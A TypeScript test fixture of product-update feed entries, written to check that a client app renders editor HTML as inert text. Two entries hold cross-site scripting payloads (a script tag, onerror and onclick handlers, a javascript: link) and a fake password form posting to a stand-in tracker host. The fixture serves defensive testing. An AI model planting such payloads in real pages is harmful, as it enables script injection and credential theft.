/** One product update of the feed; `UpdateContent` is HTML written in the web portal's editor. */
export interface ProductUpdateSeed {
  Id: number;
  Title: string;
  CreatedAt: string;
  UpdateContent: string;
}

/**
 * Newest first, as the feed lists them. The second and third carry what an
 * editor's paste can bring along (a script, event attributes, a `javascript:`
 * link, a frame, a form, styles): the client must show their text and nothing
 * of that may run. Every one of them would set `window.__pwned`.
 */
export const productUpdates: ProductUpdateSeed[] = [
  {
    Id: 14,
    Title: 'Auto dialer: waiting time per list',
    CreatedAt: '2025-06-02T10:30:00',
    UpdateContent:
      '<p>Each auto-dialer list can now wait its own time between two calls.</p>' +
      '<ul><li>Lead lists: set in <strong>Settings &gt; Auto Dialer</strong></li>' +
      '<li>Contact lists: the company default still applies</li></ul>',
  },
  {
    Id: 12,
    Title: 'Faster lead search',
    CreatedAt: '2025-05-20T09:00:00',
    UpdateContent:
      '<h3>Search by any number</h3>' +
      '<p>The leads list now finds a lead by its alternate number too.<script>window.__pwned = "script"; document.title = "pwned";</script></p>' +
      '<p><img src="/missing-screenshot.png" alt="Search screen" onerror="window.__pwned = \'onerror\'"></p>' +
      '<p onclick="window.__pwned = \'onclick\'">See the <a href="javascript:window.__pwned = \'link\'">release notes</a> for details.</p>',
  },
  {
    Id: 9,
    Title: 'Site visit feedback',
    CreatedAt: '2025-04-11T15:45:00',
    UpdateContent:
      '<style>ion-app { display: none; }</style>' +
      '<div style="position: fixed; inset: 0; z-index: 99999; background: red;">Agents can now record how a site visit went, right after it ends.</div>' +
      '<iframe src="https://tracker.example/pixel"></iframe>' +
      '<form action="https://tracker.example/collect"><input name="password" placeholder="Password"><button>Confirm</button></form>',
  },
  {
    Id: 5,
    Title: 'WhatsApp templates in the lead profile',
    CreatedAt: '2025-03-03T12:00:00',
    UpdateContent:
      '<p>Send an approved WhatsApp template from the lead profile in two taps.</p>' +
      '<p>Templates are managed in the <a href="https://www.domivant.example/help/templates">web portal</a>.</p>',
  },
];
